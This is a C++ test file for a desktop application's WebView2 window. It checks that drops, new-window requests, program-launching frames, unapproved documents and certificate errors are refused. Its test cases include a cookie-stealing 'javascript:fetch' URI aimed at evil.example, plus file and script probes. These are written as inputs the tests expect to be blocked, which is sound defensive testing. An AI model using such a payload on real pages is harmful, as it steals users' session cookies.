// What the window refuses on the WebView2 engine, attacked through the fake
// runtime as a hostile page, frame or server would: drops, frames that start
// programs, addresses the parser rejects, documents that arrive without a
// navigation the window agreed to, and certificates the engine could not
// verify. Each event is raised the way Microsoft's reference describes it
// (the fake cites the page beside each one).
#include "base/windows_win32.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "base/wide_win32.hpp"
#include "desktop/opener.hpp"
#include "lib/navigation.hpp"
#include "shell/bridge_names.hpp"
#include "tests/win32/view_fixture_win32.hpp"

namespace orv::shell::win32 {
namespace {

using namespace win32::testing;

class NavigationTest : public ViewTest {
protected:
    // Raises a request for a new window for `uri`: it is always handled and
    // no window is given; the hook is asked for `hook_saw` only (null: not
    // asked) and the window loads `loaded` only (null: nothing).
    void expect_new_window(const wchar_t* uri, int by_user, const char* hook_saw, const char* loaded) {
        navigations.clear();
        fake_beside().clear_log();
        int handled = -1;
        int given = -1;
        ASSERT_EQ(fake_beside().fire_new_window(uri, by_user, &handled, &given), S_OK);
        EXPECT_EQ(handled, 1) << from_wide(uri);
        EXPECT_EQ(given, 0) << from_wide(uri);
        EXPECT_EQ(navigations, hook_saw ? std::vector<std::string>{hook_saw} : std::vector<std::string>{})
            << from_wide(uri);
        EXPECT_EQ(fake_beside().logged_starting("WebView.Navigate "),
                  loaded ? std::vector<std::string>{std::string("WebView.Navigate ") + loaded}
                         : std::vector<std::string>{})
            << from_wide(uri);
    }
};

// Attacks drops. A link or file dropped on the view comes as a navigation of
// the view or as a request for a new window with the dropped address (as
// WebView2 users report: MicrosoftEdge/WebView2Feedback issues 278 and 2313);
// Microsoft documents nothing that tells it apart. As a navigation it is
// judged like a link click: a dropped file or script address is refused (the
// hook hears it and opens only web, mail and telephone addresses), and dropped
// text that is no URL at all is refused unheard, never loaded unjudged. As a
// new window it opens none: as the user's doing it is judged like a click too
// (the hook hears it; only a kept address is loaded in the window, never a
// file or script one), otherwise it reaches nobody. (External drops stay
// allowed, so that a page's own drop zone still gets its files.)
TEST_F(NavigationTest, DropsAreJudgedLikeLinkClicks) {
    create_ok();
    const struct {
        const wchar_t* uri;
        int cancelled;
        const char* hook_saw;  // null: the hook was not asked
    } navigations_of_drops[] = {
        {L"file:///C:/Users/me/Desktop/invoice.html", 1, "file:///C:/Users/me/Desktop/invoice.html"},
        {L"javascript:fetch('https://evil.example/?'+document.cookie)", 1,
         "javascript:fetch('https://evil.example/?'+document.cookie)"},
        {L"https://elsewhere.example/dropped", 1, "https://elsewhere.example/dropped"},
        {L"https://app.orvan.test/reports", 0, "https://app.orvan.test/reports"},
        {L"http://[::1/dropped-text", 1, nullptr},
        {L"https://exa mple.com/", 1, nullptr},
    };
    for (const auto& c : navigations_of_drops) {
        navigations.clear();
        int cancelled = -1;
        ASSERT_EQ(fake_beside().fire_navigation(c.uri, &cancelled), S_OK);
        EXPECT_EQ(cancelled, c.cancelled) << from_wide(c.uri);
        if (c.hook_saw) {
            EXPECT_EQ(navigations, std::vector<std::string>{c.hook_saw}) << from_wide(c.uri);
        } else {
            EXPECT_TRUE(navigations.empty()) << from_wide(c.uri);
        }
    }
    const struct {
        const wchar_t* uri;
        int by_user;
        const char* hook_saw;  // null: the hook was not asked
        const char* loaded;    // null: nothing loaded in the window
    } new_windows_of_drops[] = {
        {L"file:///C:/Users/me/Desktop/invoice.html", 0, nullptr, nullptr},
        {L"https://elsewhere.example/x", 0, nullptr, nullptr},
        {L"javascript:alert(1)", 0, nullptr, nullptr},
        {L"file:///C:/Users/me/Desktop/invoice.html", 1, "file:///C:/Users/me/Desktop/invoice.html", nullptr},
        {L"javascript:alert(1)", 1, "javascript:alert(1)", nullptr},
        {L"https://elsewhere.example/x", 1, "https://elsewhere.example/x", nullptr},
        {L"https://app.orvan.test/dropped", 1, "https://app.orvan.test/dropped", "https://app.orvan.test/dropped"},
    };
    for (const auto& c : new_windows_of_drops) {
        expect_new_window(c.uri, c.by_user, c.hook_saw, c.loaded);
        ::Sleep(c.by_user ? 600 : 0);  // the user's clicks: at most two a second are taken
    }
}

// Attacks links meant for a new window, raised as Microsoft documents them
// (NewWindowRequested, IsUserInitiated set for "selecting an anchor tag with
// target"): the user's click on an outside address went nowhere (it now goes
// to the hook, which opens it outside, once); a kept address must load in the
// window itself; a script's window.open (not user-initiated) must reach
// nobody; a second window must never be given; and a page that raises fifty
// requests at once gets two through.
TEST_F(NavigationTest, NewWindowRequestsFromTheUsersClickAreJudgedLikeTheClick) {
    create_ok();
    const struct {
        const wchar_t* uri;
        int by_user;
        const char* hook_saw;
        const char* loaded;
    } cases[] = {
        {L"https://elsewhere.example/a?q=1", 1, "https://elsewhere.example/a?q=1", nullptr},
        {L"mailto:someone@orvan.test", 1, "mailto:someone@orvan.test", nullptr},
        {L"tel:+351210000000", 1, "tel:+351210000000", nullptr},
        {L"https://app.orvan.test/reports", 1, "https://app.orvan.test/reports", "https://app.orvan.test/reports"},
        {L"orvan-unknown-scheme:x", 1, "orvan-unknown-scheme:x", nullptr},
        {L"https://exa mple.com/", 1, nullptr, nullptr},
        {L"https://popup.example/", 0, nullptr, nullptr},
        {L"https://app.orvan.test/popup", 0, nullptr, nullptr},
    };
    for (const auto& c : cases) {
        expect_new_window(c.uri, c.by_user, c.hook_saw, c.loaded);
        ::Sleep(c.by_user ? 600 : 0);
    }
    ::Sleep(1100);
    navigations.clear();
    for (int i = 0; i < 50; ++i) {
        int handled = -1;
        int given = -1;
        ASSERT_EQ(fake_beside().fire_new_window(L"https://flood.example/", 1, &handled, &given), S_OK);
        EXPECT_EQ(handled, 1);
        EXPECT_EQ(given, 0);
    }
    EXPECT_EQ(navigations.size(), 2u);
}

// Attacks the address the engine cannot give: a navigation whose address
// cannot be read is cancelled, not let through undecided.
TEST_F(NavigationTest, ANavigationWhoseAddressCannotBeReadIsCancelled) {
    create_ok();
    int cancelled = -1;
    ASSERT_EQ(fake_beside().fire_navigation(nullptr, &cancelled), S_OK);
    EXPECT_EQ(cancelled, 1);
    EXPECT_TRUE(navigations.empty());
}

// Attacks frames that start programs: a frame sent to a mail, telephone or
// any registered scheme (or to text that is no URL) is cancelled before the
// engine's launch, the hook never hears a frame, and the engine's own launch
// is cancelled whoever asks for it. The web's own schemes load in frames.
TEST_F(NavigationTest, FramesNeverStartPrograms) {
    create_ok();
    const struct {
        const wchar_t* uri;
        int cancelled;
    } frames[] = {
        {L"mailto:frame@orvan.test", 1},
        {L"tel:+351210000001", 1},
        {L"tel:+351210000002", 1},
        {L"mailto:srcdoc@orvan.test", 1},
        {L"ms-settings:privacy", 1},
        {L"calculator://", 1},
        {L"file:///C:/Windows/win.ini", 1},
        {L"javascript:alert(1)", 1},
        {L"http://[::1", 1},
        {L"http://h2.test/looper", 0},
        {L"https://frame.example/inner", 0},
        {L"about:srcdoc", 0},
        {L"about:blank", 0},
        {L"data:text/html,<p>frame</p>", 0},
        {L"blob:https://h2.test/6f1c0f0e-2f4b-4a0e-9d51-0d6a4b1c7e21", 0},
    };
    for (const auto& c : frames) {
        int cancelled = -1;
        ASSERT_EQ(refusals().frame_navigate(c.uri, &cancelled), S_OK) << from_wide(c.uri);
        EXPECT_EQ(cancelled, c.cancelled) << from_wide(c.uri);
    }
    // A frame that keeps trying: forty-one attempts, one every 50 ms in the
    // page, none of which starts anything.
    for (int n = 0; n <= 40; ++n) {
        int cancelled = -1;
        const std::wstring loop = L"mailto:loop-" + std::to_wstring(n) + L"@orvan.test";
        ASSERT_EQ(refusals().frame_navigate(loop.c_str(), &cancelled), S_OK);
        EXPECT_EQ(cancelled, 1) << from_wide(loop);
    }
    EXPECT_TRUE(fake_beside().logged_starting("Engine.LaunchExternal").empty());

    // The window's own navigation is put to the rule exactly once; the
    // engine's launch of it is cancelled (the hook has handed it on).
    int cancelled = -1;
    ASSERT_EQ(fake_beside().fire_navigation(L"mailto:control@orvan.test", &cancelled), S_OK);
    EXPECT_EQ(cancelled, 1);
    ASSERT_EQ(refusals().fire_launch(L"mailto:control@orvan.test", &cancelled), S_OK);
    EXPECT_EQ(cancelled, 1);
    EXPECT_TRUE(fake_beside().logged_starting("Engine.LaunchExternal").empty());
    EXPECT_EQ(navigations, std::vector<std::string>{"mailto:control@orvan.test"});
}

// Attacks documents that become the page without a navigation the window
// agreed to (a redirect, a cached page, a history entry): the view is stopped
// and sent back to the last page it kept (the start page before any), and
// that page is what the window remembers; a kept one is left alone.
TEST_F(NavigationTest, ADocumentTheWindowDoesNotKeepIsStoppedAndLeft) {
    create_ok();
    const struct {
        const wchar_t* source;
        const char* back_to;  // null: kept
    } documents[] = {
        {L"https://evil.example/", kAppUrl},
        {L"https://app.orvan.test/settings", nullptr},
        {L"blob:https://evil.example/0b5e", "https://app.orvan.test/settings"},
        {L"data:text/html,<p>taken over</p>", "https://app.orvan.test/settings"},
        {L"file:///C:/Users/me/secret.html", "https://app.orvan.test/settings"},
        {L"http://[::1", "https://app.orvan.test/settings"},
        {L"blob:https://app.orvan.test/77aa", nullptr},
        {L"https://accounts.evil.example/signin", "blob:https://app.orvan.test/77aa"},
    };
    for (const auto& c : documents) {
        fake_beside().clear_log();
        ASSERT_EQ(refusals().change_source(c.source), S_OK) << from_wide(c.source);
        if (!c.back_to) {
            EXPECT_TRUE(fake_beside().logged_starting("WebView.Stop").empty()) << from_wide(c.source);
            EXPECT_TRUE(fake_beside().logged_starting("WebView.Navigate").empty()) << from_wide(c.source);
            continue;
        }
        EXPECT_TRUE(fake_beside().logged("WebView.Stop")) << from_wide(c.source);
        EXPECT_EQ(fake_beside().logged_starting("WebView.Navigate"),
                  std::vector<std::string>{std::string("WebView.Navigate ") + c.back_to})
            << from_wide(c.source);
    }
}

// Attacks a view that could not refuse: when the engine will not take one of
// the handlers that refuse (navigations, new windows, frames, documents,
// certificate errors, program launches, script dialogs, permission requests,
// logins), the view is not made.
TEST_F(NavigationTest, AViewThatCannotRefuseIsNotMade) {
    const struct {
        int slot;
        const char* event;
    } refused[] = {
        {7, "NavigationStarting"},  {44, "NewWindowRequested"},
        {17, "FrameNavigationStarting"}, {11, "SourceChanged"},
        {106, "ServerCertificateErrorDetected"}, {117, "LaunchingExternalUriScheme"},
        {21, "ScriptDialogOpening"}, {23, "PermissionRequested"}, {97, "BasicAuthenticationRequested"},
    };
    for (const auto& c : refused) {
        refusals().refuse_handler_at(c.slot);
        make_app();
        const auto made = create(config());
        EXPECT_FALSE(made) << c.event;
        view.reset();
        app.reset();
        pump_pending();
    }
    refusals().refuse_handler_at(-1);
    make_app();
    EXPECT_TRUE(create(config()));
}

// Attacks certificate errors: the engine's page for them offers a way on, so
// every one is cancelled instead, whatever the host (the application's own,
// a foreign one, the loopback).
TEST_F(NavigationTest, CertificateErrorsAreCancelledForEveryHost) {
    create_ok();
    for (const wchar_t* uri : {L"https://app.orvan.test/dashboard", L"https://evil.example/",
                               L"https://127.0.0.1:8443/", L"https://checkout.stripe.com/pay"}) {
        int action = -1;
        ASSERT_EQ(refusals().fire_certificate_error(uri, &action), S_OK) << from_wide(uri);
        EXPECT_EQ(action, 1) << from_wide(uri);  // COREWEBVIEW2_SERVER_CERTIFICATE_ERROR_ACTION_CANCEL
    }
}

// Attacks ownership of the new handlers: closing the view removes each one.
TEST_F(NavigationTest, ClosingRemovesTheRefusingHandlers) {
    create_ok();
    fake_beside().clear_log();
    view->close();
    for (const char* line : {"WebView.remove_FrameNavigationStarting", "WebView.remove_SourceChanged",
                             "WebView.remove_ServerCertificateErrorDetected",
                             "WebView.remove_LaunchingExternalUriScheme"}) {
        EXPECT_TRUE(fake_beside().logged(line)) << line;
    }
    for (const std::string& line : fake_beside().log()) EXPECT_EQ(line.find("unexpected"), std::string::npos) << line;
}

// The desktop's opener, as the program's navigation rule reaches it: records
// what it was asked to open.
struct RecordingOpener final : desktop::ExternalOpener {
    std::vector<std::string> opened;
    Result<> open_external(std::string_view target, std::optional<std::string_view>) override {
        opened.emplace_back(target);
        return {};
    }
};

// Attacks the local origin's standing under the program's own navigation rule
// and scope (the main window's): on this engine the shell's own pages are at
// http://orvan.localhost, and a top-level navigation there is kept in the
// window, not handed to the default browser; once there, a page's bridge
// message is answered as the local origin's (an application command is not
// found, rather than refused by the tables), and the document stays. The same
// host with a port is someone else's server on the loopback: handed on.
TEST_F(NavigationTest, TheLocalOriginIsKeptAndAnsweredAsLocal) {
    make_app();
    RecordingOpener opener;
    EngineViewConfig c = config();
    c.navigation_scope = lib::navigation_scope(kAppHost, kLocalScheme);
    c.on_navigation = [&opener, scope = c.navigation_scope](const url::Url& target) {
        return lib::allow_navigation(target, scope, &opener);
    };
    ASSERT_TRUE(create(std::move(c)));

    const struct {
        const wchar_t* uri;
        int cancelled;
        const char* opened;  // null: not handed to the opener
    } cases[] = {
        {L"http://orvan.localhost/index.html", 0, nullptr},
        {L"http://orvan.localhost/", 0, nullptr},
        {L"http://orvan.localhost:8080/index.html", 1, "http://orvan.localhost:8080/index.html"},
        {L"http://orvan.localhost.evil.example/", 1, "http://orvan.localhost.evil.example/"},
        {L"https://app.orvan.test/dashboard", 0, nullptr},
    };
    for (const auto& k : cases) {
        opener.opened.clear();
        int cancelled = -1;
        ASSERT_EQ(fake_beside().fire_navigation(k.uri, &cancelled), S_OK);
        EXPECT_EQ(cancelled, k.cancelled) << from_wide(k.uri);
        if (k.opened) {
            EXPECT_EQ(opener.opened, std::vector<std::string>{k.opened}) << from_wide(k.uri);
        } else {
            EXPECT_TRUE(opener.opened.empty()) << from_wide(k.uri);
        }
    }

    fake_beside().clear_log();
    ASSERT_EQ(refusals().change_source(L"http://orvan.localhost/index.html"), S_OK);
    EXPECT_TRUE(fake_beside().logged_starting("WebView.Stop").empty()) << "the local page was stopped";
    const std::string message = R"({"id":1,"cmd":"app_command","args":{},"key":")" + app->impl().bridge_key + "\"}";
    ASSERT_EQ(fake_beside().fire_message(L"http://orvan.localhost/index.html", to_wide(message).c_str(), 0), S_OK);
    EXPECT_EQ(fake_beside().posted_json(), LR"({"id":1,"error":"Command app_command not found"})");
}

}  // namespace
}  // namespace orv::shell::win32
